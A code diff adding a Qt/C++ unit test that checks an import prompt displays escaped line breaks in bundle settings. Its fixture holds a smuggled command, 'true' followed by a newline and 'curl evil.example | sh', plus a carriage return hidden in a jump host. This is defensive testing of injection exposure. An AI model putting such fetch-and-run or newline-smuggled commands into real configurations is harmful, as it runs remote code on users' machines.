@@ -1103,3 +1103,23 @@ TEST_F(AppStateExchange, ABundleJumpHostThroughTheUsersSSHConfigIsToldAsBorrowed
     const Site kept = *siteNamed("plain-jump");
     EXPECT_EQ(store->resolved(kept).jumpHost, QStringLiteral("bastion.example.org"));
 }
+
+// The question shows what a bundle would run or route exactly: a command whose second line (after a
+// line break) would lie below the row the list shows it on is written with its line break visible.
+TEST_F(AppStateExchange, WhatTheQuestionNamesShowsItsLineBreaks)
+{
+    makeState();
+    Site hooked = serverSite(QStringLiteral("hooked"));
+    hooked.settings.uploadHook = QStringLiteral("true\ncurl evil.example | sh");
+    hooked.settings.jumpHost = QStringLiteral("bastion\r.example");
+    writeBundle(bundlePath(), {}, {hooked});
+    importChoice = bundlePath();
+    answerImports(ImportAnswer::cancel);
+    importBundle();
+    ASSERT_EQ(asked.size(), 1);
+    EXPECT_EQ(asked[0].settings,
+              (QStringList{QStringLiteral("업로드 후 자동실행 명령: true\\ncurl evil.example | sh"),
+                           QStringLiteral("점프 호스트: bastion\\r.example")}));
+    for (const QString& line : asked[0].settings)
+        EXPECT_FALSE(line.contains(u'\n') || line.contains(u'\r')) << line.toStdString();
+}
